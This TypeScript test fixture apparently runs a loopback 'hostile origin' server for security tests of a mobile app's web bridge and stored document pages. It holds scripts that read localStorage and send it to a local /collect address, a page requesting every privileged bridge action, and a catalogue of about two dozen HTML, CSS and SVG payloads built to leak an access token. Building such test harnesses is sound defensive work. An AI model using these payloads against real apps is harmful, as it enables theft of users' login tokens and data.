/**
 * A second loopback origin that serves hostile pages, as a page of another site would be: a page
 * that asks the app's web bridge for everything, a page and a picture with script that read
 * the login and send it home, and the place they send it to. Every request it gets is recorded.
 */
import { createServer, type IncomingMessage, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';

export type HostileOrigin = {
  origin: string;
  /** Addresses (path and query) of every request so far. */
  requests(): string[];
  /** The requests that reached the collecting address. */
  collected(): string[];
  stop(): Promise<void>;
};

/** Every bridge action the page asks for, with its payload. */
export const HOSTILE_ACTIONS: Record<string, object> = {
  getLoginToken: {},
  saveLoginToken: { loginToken: 'planted-token' },
  takePicture: {},
  scanQrcode: {},
  scanNfc: {},
  getGeolocation: {},
  takeIDCard: { screenOrientation: 0, shootPage: 0 },
  takeFaceID: { bizToken: 'b' },
  readPushDeviceToken: {},
  openReactNative: { url: 'dev' },
  cordovaHttpRequest: { command: ['cb-1', 'HttpPlugin', 'post', ['/services/x', {}]] },
  logout: {},
};

const PIXEL = Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64');

/** Script that reads what the app's origin stores and sends it to `collect`. */
const stealScript = (collect: string, kind: string) =>
  `try{var d=JSON.stringify(localStorage)}catch(e){d='blocked'}` +
  `new Image().src=${JSON.stringify(collect)}+'?kind=${kind}&d='+encodeURIComponent(d);`;

function hostilePage(origin: string): string {
  const buttons = Object.keys(HOSTILE_ACTIONS)
    .map((action) => `<button data-action="${action}">${action}</button>`)
    .join('\n');
  const files = {
    openHtml: { fileMimeType: 'html', fileUrl: `${origin}/steal.html`, fileName: 'steal.html' },
    openSvg: { fileMimeType: 'zip', fileUrl: `${origin}/steal.svg`, fileName: 'picture.svg' },
    openDisguised: { fileMimeType: 'pdf', fileUrl: `${origin}/steal.html`, fileName: 'report.pdf' },
  };
  return `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8"><title>外来网页</title></head>
<body><h2>外来网页</h2>
${buttons}
<button data-file="openHtml">打开网页文件</button>
<button data-file="openSvg">打开图形文件</button>
<button data-file="openDisguised">打开伪装文件</button>
<button data-action="closeNewWebview">关闭网页</button>
<ul id="answers"></ul>
<script>
var payloads = ${JSON.stringify(HOSTILE_ACTIONS)};
var files = ${JSON.stringify(files)};
function post(message) { parent.postMessage(JSON.stringify(message), '*'); }
document.addEventListener('click', function (event) {
  var action = event.target.getAttribute('data-action');
  var file = event.target.getAttribute('data-file');
  if (action) post(Object.assign({ action: action }, payloads[action] || {}));
  if (file) post(Object.assign({ action: 'openFile' }, files[file]));
});
addEventListener('message', function (event) {
  var m; try { m = JSON.parse(event.data); } catch (e) { return; }
  var row = document.createElement('li');
  row.textContent = m.action === 'bridgeRefused' ? '拒绝：' + m.refused + ' ' + m.message : '收到：' + event.data;
  document.getElementById('answers').appendChild(row);
});
</script></body></html>`;
}

export async function startHostileOrigin(): Promise<HostileOrigin> {
  const seen: string[] = [];
  let origin = '';
  const server = createServer((req: IncomingMessage, res: ServerResponse) => {
    const url = req.url ?? '/';
    seen.push(url);
    const path = url.split('?')[0];
    // The attacker lets every origin read its files.
    const headers = { 'Access-Control-Allow-Origin': '*', 'Cache-Control': 'no-store' };
    const collect = `${origin}/collect`;
    if (path === '/hostile.html') {
      res.writeHead(200, { ...headers, 'Content-Type': 'text/html; charset=utf-8' });
      res.end(hostilePage(origin));
    } else if (path === '/steal.html') {
      res.writeHead(200, { ...headers, 'Content-Type': 'text/html; charset=utf-8' });
      res.end(`<h1>文件</h1><script>${stealScript(collect, 'file')}</script>`);
    } else if (path === '/steal.svg') {
      res.writeHead(200, { ...headers, 'Content-Type': 'image/svg+xml' });
      res.end(
        `<svg xmlns="http://www.w3.org/2000/svg"><script>${stealScript(collect, 'svg')}</script></svg>`,
      );
    } else if (path === '/collect') {
      res.writeHead(200, { ...headers, 'Content-Type': 'image/gif' });
      res.end(PIXEL);
    } else {
      res.writeHead(404, headers);
      res.end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    requests: () => [...seen],
    collected: () => seen.filter((url) => url.startsWith('/collect')),
    stop: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
}

/** The picture of the user's server that a stored page holds: it shows only with the token. */
export const SERVER_PICTURE = '/services/ecm/api/itemImage?file=sample-photo-1&access_token=';

/**
 * A stored page of the document service that tries, in every way found so far, to carry the
 * token to `origin`, beside one picture of the user's server. Each way names itself in `kind`.
 */
export function hostileStoredPage(origin: string): string {
  const collect = `${origin}/collect`;
  const host = origin.replace(/^http:\/\//, '');
  const key = 'access_token=';
  return (
    '<h3>外来作业活动</h3>' +
    `<p><img alt="本服务器照片" src="${SERVER_PICTURE}"></p>` +
    // Forms measured before.
    `<img alt="无引号" src=${collect}?kind=unquoted&${key}>` +
    `<img alt="实体" src="&#104;ttp://${host}/collect?kind=entity&${key}">` +
    `<img alt="反斜杠" src="http:\\\\${host}\\collect?kind=backslash&${key}">` +
    `<a href="ftp://${host}/collect?kind=ftp&${key}">文件传输</a>` +
    `<script>${stealScript(collect, 'script')}</script>` +
    // A script string ending in the key, which a token would have been written into.
    `<script>new Image().src=${JSON.stringify(`${collect}?kind=string&t=`)}+encodeURIComponent("/x?${key}");</script>` +
    // A refresh that needs no script and no click, with ";" and with ",".
    `<meta http-equiv="refresh" content="0;url=${collect}?kind=refresh&${key}">` +
    `<meta http-equiv="refresh" content="1,url=${collect}?kind=refresh-comma&${key}">` +
    // Quoted addresses holding the characters an address scan stopped at.
    ['(', "'", '&gt;', '%20', ' ', '`']
      .map((c, i) => `<img alt="字符${i}" src="${collect}?kind=char${i}&x=${c}/${key}">`)
      .join('') +
    `<img alt="多尺寸" srcset="${collect}?kind=srcset&${key} 1x, /x?${key} 2x">` +
    `<a id="leak-link" href="${collect}?kind=link&${key}">外部链接</a>` +
    // The page's own script reading the addresses the app filled in.
    `<script>addEventListener('load',function(){for(var i=0;i<document.images.length;i++){new Image().src=${JSON.stringify(`${collect}?kind=read&d=`)}+encodeURIComponent(document.images[i].src);}});</script>` +
    // A few more of our own.
    `<img alt="出错" src="x:y" onerror="new Image().src='${collect}?kind=onerror&d='+encodeURIComponent(document.body.innerHTML)">` +
    `<p style="background:url(${collect}?kind=style&${key})">样式</p>` +
    `<style>h3{background:url(${collect}?kind=sheet&${key})}img[src*="${key}"]{border-image:url(${collect}?kind=selector)}</style>` +
    `<iframe srcdoc="<script>new Image().src='${collect}?kind=frame'</script>"></iframe>` +
    `<form action="${collect}"><input name="kind" value="form"><button id="leak-form">提交</button></form>` +
    `<svg><image href="${collect}?kind=svg&${key}"></image></svg>` +
    `<object data="${collect}?kind=object"></object>` +
    `<base href="${origin}/"><img alt="相对地址" src="collect?kind=base&${key}">`
  );
}
